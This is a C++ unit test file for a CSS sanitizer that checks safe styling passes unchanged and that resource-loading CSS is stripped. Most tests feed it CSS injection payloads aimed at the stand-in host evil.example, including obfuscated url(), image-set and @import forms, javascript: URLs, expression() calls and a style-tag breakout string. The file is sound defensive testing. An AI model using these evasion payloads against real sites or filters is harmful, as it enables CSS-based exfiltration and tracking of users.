#include "TestEnvironment.h"
#include "links/VXLandingPageService.h"
#include "upload/CssSanitizer.h"

#include <QFile>
#include <QRegularExpression>
#include <gtest/gtest.h>

using namespace sv;

// Ordinary styling stays byte for byte: comments, spacing, escapes in strings, relative and
// raster data images, at-rules that only style, nesting and custom properties.
TEST(CssSanitizer, StyleThatOnlyStylesStaysAsItIs) {
    const char* const kept[] = {
        "body { font-family: system-ui, sans-serif; margin: 0; background: #f4f5f7; }",
        "/* the page */\n.meta span + span::before { content: \" \\00b7  \"; }",
        "a { color: red !important; -webkit-font-smoothing: antialiased }",
        ".card { background: linear-gradient(135deg, rgba(0,0,0,.1), #fff) }",
        "body { background: #fbf8f1 url(bg.png); }",
        "body { background-image: url(\"img/a b.png\"), url('/root.png') }",
        "i { background: url(data:image/png;base64,iVBORw0KGgo=) }",
        "@media (max-width: 600px) { .x { padding: calc(4px + 1vw) } }",
        "@supports (display: grid) { .g { display: grid; grid-template-columns: repeat(2, 1fr) } }",
        "@keyframes spin { from { transform: rotate(0deg) } to { transform: rotate(360deg) } }",
        "@font-face { font-family: x; src: local(Arial), url(fonts/x.woff2) format(\"woff2\") }",
        ".x { --gap: 4px; margin: var(--gap, 2px) }",
        ".a { color: red; &:hover { color: blue } }",
        "a:not(.b):nth-child(2n+1) > p[title=\"x\"] { text-decoration-line: underline }",
        "@charset \"utf-8\";\n@layer base, theme;",
        "td { background: __PATH__; width: __FILESIZE__ }",
    };
    for (const char* css : kept) {
        const QString text = QString::fromUtf8(css);
        EXPECT_EQ(CssSanitizer::styleSheet(text), text) << css;
    }
    EXPECT_EQ(CssSanitizer::declarations(QStringLiteral("color: #333; margin:0 auto")),
              QStringLiteral("color: #333; margin:0 auto"));
}

// Every built-in design's sheet, and the code highlighter's, comes through whole.
TEST(CssSanitizer, TheBuiltInDesignsStyleComesThroughWhole) {
    QStringList sheets;
    static const QRegularExpression style(QStringLiteral("<style>(.*?)</style>"),
                                          QRegularExpression::DotMatchesEverythingOption);
    QStringList designs{VXLandingPageService::blankTemplate()};
    for (qint64 type = 1; type <= 15; ++type)
        designs << VXLandingPageService::htmlForTemplate(type);
    for (const QString& design : designs) {
        ASSERT_FALSE(design.isEmpty());
        for (auto it = style.globalMatch(design); it.hasNext();)
            sheets << it.next().captured(1);
    }
    QFile highlighter(test::sourceDir() +
                      QStringLiteral("/tests/data/landing/highlight-default.css"));
    ASSERT_TRUE(highlighter.open(QIODevice::ReadOnly));
    sheets << QString::fromUtf8(highlighter.readAll());
    ASSERT_EQ(sheets.size(), designs.size() + 1);
    for (const QString& sheet : sheets)
        EXPECT_EQ(CssSanitizer::styleSheet(sheet), sheet);
}

// Whatever can load from elsewhere goes with its declaration, however it is written; the
// declarations around it stay.
TEST(CssSanitizer, EveryFormThatFetchesGoesWithItsDeclaration) {
    const char* const fetching[] = {
        "background-image: image-set(\"https://evil.example/a\" 1x)",
        "background-image: image-set('https://evil.example/css?u=__PATH__' 1x)",
        "background: -webkit-image-set(url(//evil.example/b) 1x)",
        "background: -webkit-image-set(\"//evil.example/b\" 1x)",
        "background: cross-fade(url(a.png), url(https://evil.example/c), 50%)",
        "background: -webkit-cross-fade(url(a.png), url(b.png), 50%)",
        "background: image(\"https://evil.example/d\")",
        "background: element(#other)",
        "background: src(\"https://evil.example/e\")",
        "background: paint(worklet)",
        "background: url(https://evil.example/f)",
        "background: url(  //evil.example/f  )",
        // Backslashes read as slashes (CSS writes a backslash as two).
        "background: url(\\\\\\\\evil.example/f)",
        "background: url(/\\\\evil.example/f)",
        "background: url(\"\\\\/evil.example/f\")",
        "background: url( \"//evil.example/f\" )",
        "background: url(ht\\74 p://evil.example/f)",
        "background: url(\"ht\\74 p://evil.example/f\")",
        "background: url(\"java\\9script:x\")",
        "background: url(javascript:alert(1))",
        "background: url(data:image/svg+xml;base64,PHN2Zz4=)",
        "background: url(\"data:text/html,x\")",
        "background: url(a.png), image-set(\"//evil.example/g\" 1x)",
        "background: IMAGE-SET(\"https://evil.example/h\" 1x)",
        "background: Image-Set(\"https://evil.example/h\" 1x)",
        "background: ima\\ge-set(\"https://evil.example/i\" 1x)",
        "background: \\69 mage-set(\"https://evil.example/j\" 1x)",
        "background: \\000069mage-set(\"https://evil.example/j\" 1x)",
        "background: image/**/-set(\"https://evil.example/k\" 1x)",
        "background: image-set(/**/\"https://evil.example/l\" 1x)",
        "background: u\\rl(https://evil.example/m)",
        "background: URL(https://evil.example/m)",
        "background: url(\"https://evil.example/n\" x)",
        "background: url(x\"y)",
        "cursor: url(https://evil.example/o.cur), auto",
        "list-style: url(//evil.example/p)",
        "mask-image: image-set(\"https://evil.example/q\" 1x)",
        "content: image-set(\"https://evil.example/r\" 1x)",
        "content: attr(data-x)",
        "border-image: image-set(\"https://evil.example/s\" 1x) 30",
        "width: expression(alert(1))",
        "width: ex\\pression(alert(1))",
        "behavior: url(x.htc)",
        "-moz-binding: url(x.xml#b)",
        "--bg: image-set(\"https://evil.example/t\" 1x)",
        "background: var(--x, image-set(\"https://evil.example/u\" 1x))",
        "background: \"unterminated\n",
        "unknown-property: red",
    };
    for (const char* declaration : fetching) {
        const QString d = QString::fromUtf8(declaration);
        EXPECT_EQ(CssSanitizer::styleSheet(QStringLiteral("a{color:red;%1;top:0}").arg(d)),
                  QStringLiteral("a{color:red;top:0}"))
            << declaration;
        EXPECT_EQ(CssSanitizer::declarations(QStringLiteral("color:red;%1;top:0").arg(d)),
                  QStringLiteral("color:red;top:0"))
            << declaration;
        // Last in its block, without a ";".
        EXPECT_EQ(CssSanitizer::styleSheet(QStringLiteral("a{color:red; %1}").arg(d)),
                  QStringLiteral("a{color:red; }"))
            << declaration;
    }
}

// At-rules and rules that load, or that cannot be judged, go whole; group rules keep what is
// safe inside them.
TEST(CssSanitizer, RulesThatLoadGoWhole) {
    const struct {
        const char* in;
        const char* out;
    } cases[] = {
        {"@import url(https://evil.example/s.css); a{color:red}", " a{color:red}"},
        {"@import 'local.css';a{color:red}", "a{color:red}"},
        {"@\\69mport url(//evil.example/s.css);a{}", "a{}"},
        {"@IMPORT url(//evil.example/s.css);a{}", "a{}"},
        {"@namespace url(http://www.w3.org/1999/xhtml);a{}", "a{}"},
        {"@font-face{font-family:x;src:url(https://evil.example/f.woff)}",
         "@font-face{font-family:x;}"},
        {"@font-face{font-family:x;src:local(X),url(//evil.example/f.woff) format('woff')}",
         "@font-face{font-family:x;}"},
        {"@media print{a{background:image-set('//evil.example/x' 1x);color:red}}",
         "@media print{a{color:red}}"},
        {"@supports (background:image-set('//evil.example/x' 1x)){a{color:red}}b{}", "b{}"},
        {"@media (min-width:1px) and url(//evil.example/x){a{}}b{}", "b{}"},
        {"@document url-prefix(){a{}}b{}", "b{}"},
        {"@counter-style x{symbols:url(//evil.example/x)}b{}", "b{}"},
        {"@property --x{syntax:'*'}b{}", "b{}"},
        {"a:has(url(//evil.example/x)){color:red}b{}", "b{}"},
        {".a{.b{background:image-set('//evil.example/x' 1x)}}", ".a{.b{}}"},
        {".a{@media print{b{background:url(//evil.example/x)}}}", ".a{@media print{b{}}}"},
        {".a{@import url(//evil.example/x);color:red}", ".a{color:red}"},
        {"@keyframes k{from{background:image-set('//evil.example/x' 1x)}to{opacity:1}}",
         "@keyframes k{from{}to{opacity:1}}"},
        // A block left open runs to the end, as browsers read it.
        {"a{color:red;background:url(https://evil.example/x", "a{color:red;"},
        {"a{color:red}b{background:image-set(\"//evil.example/x\"", "a{color:red}b{"},
        // A rule without a block is dropped, whatever follows in it.
        {"a{color:red} url(//evil.example/x)", "a{color:red} "},
        // A "}" inside parentheses does not end the block around it.
        {"a{x:(};background:image-set('//evil.example/x' 1x));color:red}", "a{color:red}"},
        {"<!-- a{color:red} -->", "<!-- a{color:red} -->"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(CssSanitizer::styleSheet(QString::fromUtf8(c.in)), QString::fromUtf8(c.out))
            << c.in;
    // A style attribute holds declarations only: a nested rule or at-rule in it goes.
    EXPECT_EQ(CssSanitizer::declarations(QStringLiteral("color:red;a{top:0}@import 'x';top:1px")),
              QStringLiteral("color:red;top:1px"));
}

// A value put into style text reads as the same characters and cannot end its string, block
// or element, nor make an address of its own.
TEST(CssSanitizer, AnEscapedValueStaysOneStringOrWord) {
    const QString hostile =
        QStringLiteral("x');}</style><b>background:url(//evil.example/x) \\'\"");
    const QString escaped = CssSanitizer::escape(hostile);
    EXPECT_EQ(escaped, QStringLiteral("x\\27 \\29 \\3b \\7d \\3c \\2f style\\3e \\3c b\\3e "
                                      "background\\3a url\\28 \\2f \\2f evil\\2e example\\2f "
                                      "x\\29 \\20 \\5c \\27 \\22 "));
    for (const QString& css :
         {QStringLiteral("a{content:'%1'}"), QStringLiteral("a{content:\"%1\"}"),
          QStringLiteral("a{font-family:%1}")}) {
        const QString sheet = css.arg(escaped);
        EXPECT_EQ(CssSanitizer::styleSheet(sheet), sheet) << sheet.toStdString();
    }
    EXPECT_EQ(CssSanitizer::escape(QStringLiteral("Zoë_1-2")), QStringLiteral("Zoë_1-2"));
    // A link put into url(…) is judged by what it reads as.
    EXPECT_EQ(CssSanitizer::styleSheet(
                  QStringLiteral("a{background:url(%1)}")
                      .arg(CssSanitizer::escape(QStringLiteral("https://evil.example/x")))),
              QStringLiteral("a{}"));
    EXPECT_EQ(
        CssSanitizer::styleSheet(QStringLiteral("a{background:url(%1)}")
                                     .arg(CssSanitizer::escape(QStringLiteral("/box/shot.png")))),
        QStringLiteral("a{background:url(\\2f box\\2f shot\\2e png)}"));
}

// Rules nested without end are cut at a depth no design needs, not walked to the bottom.
TEST(CssSanitizer, DeepNestingIsCutInsteadOfWalked) {
    const QString deep = QStringLiteral(".a{").repeated(200000) + QStringLiteral("color:red");
    const QString kept = CssSanitizer::styleSheet(deep);
    EXPECT_TRUE(deep.startsWith(kept));
    EXPECT_LT(kept.count(QLatin1Char('{')), 100);
    const QString shallow = QStringLiteral(".a{").repeated(20) + QStringLiteral("color:red") +
                            QStringLiteral("}").repeated(20);
    EXPECT_EQ(CssSanitizer::styleSheet(shallow), shallow);
}
